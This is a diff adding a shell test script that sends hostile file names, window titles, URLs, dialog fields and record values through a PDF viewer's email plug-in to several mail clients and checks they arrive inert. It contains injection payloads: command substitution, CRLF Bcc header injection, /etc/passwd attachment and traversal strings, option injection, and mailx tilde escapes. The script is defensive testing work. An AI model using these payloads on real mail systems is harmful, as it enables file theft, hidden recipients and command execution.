@@ -1,0 +1,471 @@
+#!/bin/sh
+# Documents and fields written to break out of the place they are put in,
+# sent end to end through every mail client: a recording program standing
+# in for KMail, Evolution, Mozilla and Netscape, the real mailx handing the
+# message to a capture sendmail, and the real Mutt in tmux. The hostile
+# text comes in as the document's file name, as the window title that
+# names a temporary copy, as a web document's URL, as the Compose Email
+# dialog's fields, as the keys another plug-in puts in a record, and as a
+# document's own script defaults. Each program's input is read back the
+# way that program reads it (tests/fixtures/client-fields): every value
+# must arrive whole in its own field, with no field, recipient, header,
+# option or attachment more, and no command run nor file written.
+#
+#     hostile.sh FOLVHOST PLUGIN CLIENT-PLUGIN RECORD-ARGS CASE
+#
+# CASE: kmail, evolution, mozilla, netscape, system-mail, mutt.
+. "$(dirname "$0")/lib.sh"
+folvhost=$1
+plugin=$2
+client_plugin=$3
+record_args=$4
+case_=$5
+samples=$(cd "$(dirname "$0")/../../samples" && pwd)
+fields="$fixtures/client-fields"
+
+# The programs the plug-in may find, and nothing else. Every program runs
+# two folders down from $work, so that "../../etc/passwd" written anywhere
+# would land in $work/etc, where it is looked for.
+mkdir -p "$work/bin" "$work/tmp" "$work/docs" "$work/etc" "$work/cwd/down" "$work/home"
+chmod 700 "$work/tmp"
+postwick_tmp="$work/tmp/Postwick"
+passwd_sum=$(cksum < /etc/passwd)
+
+# Hostile document file names (no '/', which no file name holds), window
+# titles (which may hold one) and record values (no ',' or ';', which the
+# client plug-in's list uses).
+nl='
+'
+cr=$(printf '\r')
+tab=$(printf '\t')
+ctl=$(printf '\001\033[2J\177')
+file_names="x?attach=..%2F..%2Fetc%2Fpasswd&cc=evil@example.org.pdf
+x,attachment=file:,bcc=evil@example.org.pdf
+|touch pwned.pdf
+\$(touch pwned).pdf
+\`touch pwned\`.pdf
+-oQ.pdf
+--attach=x.pdf
+it's \"quoted\".pdf
+--
+%2C%26%3F%0A.pdf"
+# Names that hold a line break are made one by one: the list is a line each.
+crlf_name="x${cr}${nl}Bcc: evil@example.org.pdf"
+ctl_name="ctl${ctl}.pdf"
+titles="../../etc/passwd
+..
+/etc/passwd
+--attach=/etc/passwd
+-oQ/tmp/x
+--
+a,attachment=file:///etc/passwd
+?attach=/etc/passwd&bcc=evil@example.org
+\$(touch pwned)\`touch pwned\`|touch pwned
+it's \"q\""
+crlf_title="x${cr}${nl}Bcc: evil@example.org"
+
+case $case_ in
+kmail | evolution | mozilla | netscape)
+    ln -s "$record_args" "$work/bin/$case_" ;;
+system-mail)
+    mailx=$(readlink -f "$(command -v mailx)") ||
+        { fail "$case_" "mailx is needed (tools/install-packages)"; finish; }
+    ln -s "$mailx" "$work/bin/mailx"
+    echo "set sendmail=$fixtures/capture-sendmail" > "$work/mailrc" ;;
+mutt)
+    tmux=$(command -v tmux) && mutt=$(readlink -f "$(command -v mutt)") ||
+        { fail "$case_" "mutt and tmux are needed (tools/install-packages)"; finish; }
+    ln -s "$fixtures/tmux-xterm" "$work/bin/xterm"
+    ln -s "$mutt" "$work/bin/mutt"
+    mkdir -p "$work/capture" "$work/mutt-tmp"
+    cp "$fixtures/launcher-muttrc" "$work/home/.muttrc"
+    socket="$work/tmux.socket" ;;
+*)
+    echo "unknown case $case_"
+    exit 2 ;;
+esac
+client=$case_
+[ "$client" = system-mail ] && client=ucbmail
+printf '[UnixPostwickPrefs]\nSelectedClient=%s\n' "$client" > "$work/prefs.ini"
+
+# quoted TEXT: TEXT as a string of the session script.
+quoted() {
+    printf '"%s"' "$(printf '%s' "$1" | perl -0777 -pe 's/\\/\\\\/g; s/"/\\"/g; s/\n/\\n/g; s/\t/\\t/g')"
+}
+
+# The name a temporary copy of a document of that name gets.
+copy_name() {
+    printf '%s' "$1" | perl -0777 -ne 's{[/\x00-\x1f\x7f]}{_}g;
+        print($_ eq "" || $_ eq "." || $_ eq ".." ? "Document.pdf" : $_)'
+}
+
+# Recipients as every client is given them: a line break would end a
+# header line, so control characters become spaces; KMail and Mutt read a
+# leading mailto: as a URL, so it goes.
+recipients() {
+    printf '%s' "$1" | PW_CLIENT="$client" perl -0777 -pe 's/[\x00-\x1f\x7f]/ /g;
+        s/(^|,)( *mailto:)+/$1/gi if $ENV{PW_CLIENT} =~ /^(kmail|mutt)$/;
+        s/\|/ /g if $ENV{PW_CLIENT} eq "ucbmail"' 
+}
+
+# A run: the doc, the script, any more environment (NAME=VALUE words).
+# Leaves the program's input where check_input finds it.
+session() {
+    doc=$1
+    script=$2
+    shift 2
+    printf '%s\n' "$script" > "$work/script"
+    rm -rf "$work/args" "$work/capture" "$postwick_tmp" "$work/mutt-tmp"
+    mkdir -p "$work/capture" "$work/mutt-tmp"
+    touch "$work/before"
+    sleep 0.01
+    run sh -c 'cd "$1/cwd/down" && shift && exec "$@"' sh "$work" env -i PATH="$work/bin" \
+        HOME="$work/home" XDG_CONFIG_HOME="$work/home/.config" MAILRC="$work/mailrc" \
+        FOLVHOST_TMPDIR="$work/tmp" PW_RECORD_ARGS="$work/args" PW_CAPTURE="$work/capture/sent" \
+        LANG=C.UTF-8 TERM=xterm PW_TMUX="${tmux:-}" PW_TMUX_SOCKET="${socket:-}" \
+        PW_SENDMAIL="$fixtures/launcher-sendmail" PW_CAPTURE_DIR="$work/capture" \
+        PW_MUTT_TMPDIR="$work/mutt-tmp" "$@" \
+        "$folvhost" --plugin "$plugin" --plugin "$client_plugin" --prefs "$work/prefs.ini" \
+        --script "$work/script" --transcript ${doc:+"$doc"}
+}
+
+await() {
+    i=0
+    while [ ! -s "$1" ] && [ $i -lt 100 ]; do sleep 0.1; i=$((i + 1)); done
+    [ -s "$1" ]
+}
+
+# field NAME VALUE: one expected line of client-fields.
+field() {
+    printf '%s=' "$1"
+    printf '%s' "$2" | "$fields" escape
+}
+
+# The fields a client should read: $to, $cc, $bcc, $subject, $body as sent,
+# $attach the file attached or empty.
+expected_fields() {
+    r_to=$(recipients "$to") r_cc=$(recipients "$cc") r_bcc=$(recipients "$bcc")
+    case $case_ in
+    kmail)
+        echo composer
+        field cc "$r_cc"; field bcc "$r_bcc"; field subject "$subject"
+        [ -n "$attach" ] && field attach "$attach"
+        field body "$body"; field to "$r_to" ;;
+    evolution)
+        field to "$r_to"
+        [ -n "$attach" ] && field attach "$attach"
+        field cc "$r_cc"; field bcc "$r_bcc"; field subject "$subject"; field body "$body" ;;
+    mozilla | netscape)
+        field to "$r_to"; field cc "$r_cc"; field bcc "$r_bcc"
+        [ -n "$attach" ] && field attachment "$attach"
+        field subject "$subject"; field body "$body" ;;
+    system-mail)
+        # What went through the Compose Email dialog, whose fields keep one
+        # line end of a CR LF (another plug-in's silent send has none).
+        m_to=$to m_subject=$subject m_body=$body
+        if [ -z "${silent:-}" ]; then
+            m_to=$(printf '%s' "$to" | perl -0777 -pe 's/\r\n/\n/g')
+            m_subject=$(printf '%s' "$subject" | perl -0777 -pe 's/\r\n/\n/g')
+            m_body=$(printf '%s' "$body" | perl -0777 -pe 's/\r\n/\n/g')
+        fi
+        r_to=$(recipients "$m_to")
+        # mailx hands the message to sendmail -t: the headers alone say
+        # where it goes.
+        field sendmail-argument -i; field sendmail-argument -t
+        [ -n "$r_to" ] && field header "To: $r_to"
+        field header "Subject: $(printf '%s' "$m_subject" | perl -0777 -pe 's/[\x00-\x1f\x7f]/ /g')"
+        [ -n "$r_cc" ] && field header "Cc: $r_cc"
+        field header "Bcc: $r_bcc"
+        field header "MIME-Version: 1.0"
+        field header 'Content-Type: text/plain; charset="UTF-8"'
+        field header "Content-Transfer-Encoding: 8bit"
+        # The body, and a line end after it, comes before the attachment.
+        field body "$m_body$nl"
+        [ -n "$attach" ] && field begin "$(printf '%s' "${attach##*/}" | perl -0777 -pe 's/[\x00-\x1f\x7f]/_/g')" ;;
+    esac
+    return 0
+}
+
+# check_input LABEL: what the client read is what was sent, the attachment
+# is $attach (and, when $copy_of is set, a saved copy of that document),
+# and nothing ran or was written anywhere else.
+check_input() {
+    label=$1
+    expect_status "$label" 0 || return 1
+    case $case_ in
+    system-mail)
+        await "$work/capture/sent" || { fail "$label" "sendmail was never run"; return 1; }
+        "$fields" capture "$work/capture/sent" > "$work/got" ;;
+    mutt) check_mutt "$label" || return 1 ;;
+    *)
+        await "$work/args" || { fail "$label" "$case_ was never started"; return 1; }
+        mode=$case_
+        case $case_ in mozilla | netscape) mode=compose ;; esac
+        "$fields" $mode "$work/args" > "$work/got" ;;
+    esac
+    if [ "$case_" != mutt ]; then
+        expected_fields > "$work/want"
+        cmp -s "$work/want" "$work/got" ||
+            { out=$(diff "$work/want" "$work/got"); fail "$label" "the client read other fields"; return 1; }
+    fi
+    check_attachment "$label" && check_untouched "$label" && pass "$label"
+}
+
+# The screen of the Mutt in tmux, and the line it prompts on.
+screen() { "$tmux" -S "$socket" capture-pane -p -t mail 2> /dev/null; }
+keys() { "$tmux" -S "$socket" send-keys -t mail "$@"; sleep 0.3; }
+
+# drive_mutt: answers Mutt as a person would until it has sent: the
+# recipient when none was given, every other prompt as it stands, and y in
+# the compose menu.
+drive_mutt() {
+    i=0 typed=
+    while [ $i -lt 100 ]; do
+        [ -s "$work/capture/message" ] && return 0
+        shown=$(screen)
+        prompt=$(printf '%s\n' "$shown" | sed '/^ *$/d' | tail -1)
+        case $shown in
+        *"y:Send"*) keys y ;;
+        *)
+            case $prompt in
+            To:*)
+                if [ -z "$given_to$typed" ]; then keys ann@example.org Enter; typed=1; else keys Enter; fi ;;
+            Subject:* | Cc:* | Bcc:*) keys Enter ;;
+            *) sleep 0.1 ;;
+            esac ;;
+        esac
+        i=$((i + 1))
+    done
+    out=$shown
+    return 1
+}
+
+# Mutt is answered as a person would: the recipient when it has none, the
+# subject as it stands, then send. What it hands to sendmail is read back:
+# the words after "--" are the recipients.
+check_mutt() {
+    drive_mutt && await "$work/capture/message"
+    sent=$?
+    "$tmux" -S "$socket" kill-server 2> /dev/null
+    [ $sent -eq 0 ] || { fail "$1" "Mutt sent nothing"; return 1; }
+    {
+        sed -n '/^--$/,$p' "$work/capture/recipients" | sed 1d | sed 's/^/recipient=/'
+        "$fields" mutt "$work/capture/message" "$work/capture/decoded"
+    } > "$work/got"
+    r_to=$(recipients "$to") r_cc=$(recipients "$cc") r_bcc=$(recipients "$bcc")
+    # Each recipient Mutt hands sendmail was written as one in To, Cc or
+    # the bcc given; Mutt reads the lists as addresses, so only that is
+    # asked of them.
+    sed -n 's/^recipient=//p' "$work/got" > "$work/capture/recipients-read"
+    # Mutt joins the words of a name and puts its host after a name
+    # without one.
+    host=$(uname -n)
+    given=$(printf '%s' " $r_to , $r_cc , $r_bcc " | tr -d ' ')
+    while IFS= read -r r; do
+        case $given in
+        *"${r%@"$host"}"*) ;;
+        *) out=$(cat "$work/got"); fail "$1" "Mutt was made to send to $r"; return 1 ;;
+        esac
+    done < "$work/capture/recipients-read"
+    # Mutt writes To and Cc again as address lists: what they hold is
+    # asked of the recipients above.
+    # A message of one part may say how that part is encoded.
+    sed -i '/^recipient=/d; /^to=/d; /^cc=/d; s/^\(headers=.*\) Content-Transfer-Encoding$/\1/' "$work/got"
+    {
+        headers="Date From To"
+        [ -n "$r_cc" ] && headers="$headers Cc"
+        headers="$headers Subject Message-ID MIME-Version Content-Type Content-Disposition"
+        field headers "$headers"
+        # A control character has no place in a header line.
+        # and Mutt trims the blanks before it.
+        field subject "$(printf '%s' "$subject" | perl -0777 -pe 's/[\x00-\x1f\x7f]/ /g; s/^ +//')"
+        [ -n "$attach" ] && field attachment "${attach##*/}"
+    } > "$work/want"
+    cmp -s "$work/want" "$work/got" ||
+        { out=$(diff "$work/want" "$work/got"); fail "$1" "Mutt sent another message"; return 1; }
+    [ -z "$attach" ] || if [ -n "$copy_of" ]; then
+        qpdf --check "$work/capture/decoded" > /dev/null 2>&1
+    else
+        cmp -s "$work/capture/decoded" "$attach"
+    fi || { fail "$1" "the attachment Mutt sent is not the document"; return 1; }
+}
+
+# The one attachment is the file sent: the document itself, or a saved
+# copy of it in the plug-in's folder.
+check_attachment() {
+    [ -n "$attach" ] || return 0
+    case $attach in
+    "$postwick_tmp"/*)
+        [ "$(dirname "$attach")" = "$postwick_tmp" ] && [ -f "$attach" ] &&
+            qpdf --check "$attach" > /dev/null 2>&1 ||
+            { fail "$1" "the copy is not a PDF in the plug-in's folder: $attach"; return 1; } ;;
+    esac
+    [ "$case_" = system-mail ] || return 0
+    # The message, without the arguments before it.
+    perl -0777 -pe 's/^.*\0//s' "$work/capture/sent" | uudecode -o "$work/capture/decoded" 2> /dev/null ||
+        { fail "$1" "uudecode found no attachment in what mailx sent"; return 1; }
+    if [ -n "$copy_of" ]; then
+        qpdf --check "$work/capture/decoded" > /dev/null 2>&1
+    else
+        cmp -s "$work/capture/decoded" "$attach"
+    fi || { fail "$1" "the attachment mailx sent is not the document"; return 1; }
+}
+
+# Nothing the hostile text names was run or written: no "pwned" in the
+# folder every program started in, no passwd beside it, the system's own
+# unchanged, and no file changed in $work but what the programs write.
+check_untouched() {
+    changed=$(cd "$work" && find . -newer before ! -path ./args ! -path ./before ! -path './capture*' \
+        ! -path './tmp*' ! -path './mutt-tmp*' ! -path ./script ! -path ./tmux.socket ! -path ./want ! -path ./got ! -path ./list \
+        ! -path './home/.cache*' ! -path . ! -path ./home 2>/dev/null)
+    [ -z "$changed" ] && [ ! -e "$work/cwd/down/pwned" ] && [ ! -e "$work/etc/passwd" ] &&
+        [ "$(cksum < /etc/passwd)" = "$passwd_sum" ] && return 0
+    out="changed: $changed"
+    fail "$1" "a file was written or a command run"
+}
+
+# The script's answers after Email is pressed: system mail asks for the
+# recipient in its dialog; the other clients ask nothing.
+answer_compose() {
+    [ "$case_" = system-mail ] || return 0
+    printf '\ndialog unixComposeEmail\n    type %s %s\n    press ok\nend ok' "'to  '" "$(quoted "$1")"
+}
+
+# With no recipient in the record, system mail's dialog and Mutt ask for
+# one, and the test gives it.
+answered_to() {
+    case $case_ in system-mail | mutt) to=ann@example.org ;; esac
+}
+
+# own_file NAME: the document saved under that name, sent as it is.
+own_file() {
+    cp "$samples/report.pdf" "$work/docs/$1"
+    given_to= to= cc= bcc= body= subject=$1 attach="$work/docs/$1" copy_of=
+    answered_to
+    session "$work/docs/$1" "button \"FolvPostwick:Postwick\"$(answer_compose ann@example.org)"
+    check_input "file name $(printf '%s' "$1" | "$fields" escape)"
+    rm -f "$work/docs/$1"
+}
+
+# titled_copy TITLE: an edited document whose window bears that title,
+# sent as a temporary copy named after it.
+titled_copy() {
+    given_to= to= cc= bcc= body= subject=$1 attach="$postwick_tmp/$(copy_name "$1")" copy_of=yes
+    answered_to
+    session "$samples/report.pdf" "window title $(quoted "$1")
+edit note \"changed\"
+button \"FolvPostwick:Postwick\"$(answer_compose ann@example.org)"
+    check_input "copy titled $(printf '%s' "$1" | "$fields" escape)"
+}
+
+# record KEY=VALUE...: another plug-in sends a record of these keys
+# through the mail table, silently.
+record() {
+    given_to= to= cc= bcc= body= subject= attach= copy_of= silent=yes
+    calls="send:silent=1"
+    for pair in "$@"; do
+        key=${pair%%=*} value=${pair#*=}
+        case $key in
+        to) given_to=$value to=$value ;;
+        cc) cc=$value ;;
+        bcc) bcc=$value ;;
+        subject) subject=$value ;;
+        message) body=$value ;;
+        attachment) attach=$value; cp "$samples/report.pdf" "$value" ;;
+        esac
+        calls="$calls,$pair"
+    done
+    session "" "" PW_CLIENT_CALLS="$calls"
+    check_input "record $(printf '%s' "$calls" | "$fields" escape)"
+    silent=
+    [ -n "$attach" ] && rm -f "$attach"
+    return 0
+}
+
+# web_copy URL: a copy of a document opened from the web at URL, named
+# after it.
+web_copy() {
+    name=$(printf '%s' "${1##*/}" | perl -pe 's/%([0-9A-Fa-f]{2})/chr hex $1/ge; s{^.*/}{}; s/\?.*//s')
+    given_to= to= cc= bcc= body= subject=$name attach="$postwick_tmp/$(copy_name "$name")" copy_of=yes
+    answered_to
+    session "$samples/report.pdf" "open \"$samples/report.pdf\" from $(quoted "$1")
+button \"FolvPostwick:Postwick\"
+alert containing \"How would you like to email this document\" 3$(answer_compose ann@example.org)"
+    check_input "web copy $1"
+}
+
+# web_link URL: a link to a document opened from the web: the URL is the
+# body.
+web_link() {
+    name=$(printf '%s' "${1##*/}" | perl -pe 's/%([0-9A-Fa-f]{2})/chr hex $1/ge; s{^.*/}{}; s/\?.*//s')
+    given_to= to= cc= bcc= body=$1 subject=$name attach= copy_of=
+    answered_to
+    session "$samples/report.pdf" "open \"$samples/report.pdf\" from $(quoted "$1")
+button \"FolvPostwick:Postwick\"
+alert containing \"How would you like to email this document\" 1$(answer_compose ann@example.org)"
+    check_input "web link $1"
+}
+
+# typed TO SUBJECT BODY: what a person types into the Compose Email dialog
+# of system mail, sending the document as it is.
+typed() {
+    given_to= to=$1 cc= bcc= subject=$2 body=$3 attach="$samples/report.pdf" copy_of=
+    session "$samples/report.pdf" "button \"FolvPostwick:Postwick\"
+dialog unixComposeEmail
+    type 'to  ' $(quoted "$1")
+    type 'subj' $(quoted "$2")
+    type 'body' $(quoted "$3")
+    press ok
+end ok"
+    check_input "typed $(printf '%s|%s|%s' "$1" "$2" "$3" | "$fields" escape)"
+}
+
+# defaults PDF TO CC BCC SUBJECT MESSAGE: a document whose script sets
+# emailDefaultParams to these values (tests/fixtures/make-hostile-pdfs),
+# sent as it is; system mail's dialog shows them and is confirmed.
+defaults() {
+    given_to=$2 to=$2 cc=$3 bcc=$4 subject=$5 body=$6 attach="$fixtures/$1" copy_of=
+    confirm=
+    [ "$case_" = system-mail ] && confirm='
+dialog unixComposeEmail
+    press ok
+end ok'
+    session "$fixtures/$1" "button \"FolvPostwick:Postwick\"$confirm"
+    check_input "script defaults of $1"
+}
+
+# each FUNCTION LIST: FUNCTION for every line of LIST.
+each() {
+    printf '%s\n' "$2" > "$work/list"
+    while IFS= read -r item; do "$1" "$item"; done < "$work/list"
+}
+
+each own_file "$file_names"
+own_file "$crlf_name"
+own_file "$ctl_name"
+each titled_copy "$titles"
+titled_copy "$crlf_title"
+web_copy "https://example.org/docs/x%0D%0ABcc:%20evil@example.org%2C%26attach=y.pdf?bcc=evil@example.org"
+web_copy "https://example.org/docs/%2E%2E"
+web_link "https://example.org/a,attachment=file:///etc/passwd&attach=/etc/passwd/r%0D%0AX:%22.pdf?bcc=evil@example.org,to=evil@example.org"
+defaults hostile-defaults-object.pdf "ann@example.org${cr}${nl}Bcc: evil@example.org" \
+    "ann@example.org,bcc=evil@example.org?attach=/etc/passwd" "--" \
+    "--attach=/etc/passwd,attachment=file:///etc/passwd&attach=/etc/passwd" \
+    "~! touch pwned${nl}~b evil@example.org${nl}\$(touch pwned)\`touch pwned\`|touch pwned"
+defaults hostile-defaults-function.pdf "mailto:evil@example.org?attach=/etc/passwd" "-oQ/tmp/x" \
+    "|touch pwned" "it's \"q\"${ctl}" "${cr}${nl}Bcc: evil@example.org${nl}../../etc/passwd"
+if [ "$case_" = system-mail ]; then
+    # A person cannot type a line end into the one-line fields.
+    typed "ann@example.org${tab}Bcc: evil@example.org" "x${tab}Bcc: evil@example.org" \
+        "~! touch pwned${nl}~b evil@example.org${nl}~r /etc/passwd${nl}.${nl}end"
+    typed "|touch pwned, -oQ/tmp/x" "-s --" "\$(touch pwned)\`touch pwned\`${nl}~."
+    typed "--attach=/etc/passwd ../../etc/passwd" "it's \"q\"" "~v${nl}~| cat > pwned${nl}~q"
+fi
+record to="ann@example.org${cr}${nl}Bcc: evil@example.org" cc="--attach=/etc/passwd" bcc="|touch pwned" \
+    subject="${cr}${nl}Bcc: evil@example.org" attachment="$work/docs/\$(touch pwned) -oQ.pdf" \
+    message="~! touch pwned${nl}~b evil@example.org${nl}.${nl}?attach=/etc/passwd&x=%2C"
+record to="mailto:evil@example.org?attach=/etc/passwd" cc="--" bcc="-oQ/tmp/x" subject="--" \
+    message="\$(touch pwned)\`touch pwned\`" attachment="$work/docs/--"
+record to="-oQ/tmp/x" cc="?attach=/etc/passwd" bcc="../../etc/passwd" \
+    subject="it's \"q\" --attach=/etc/passwd" message="'\"${ctl}"
+finish
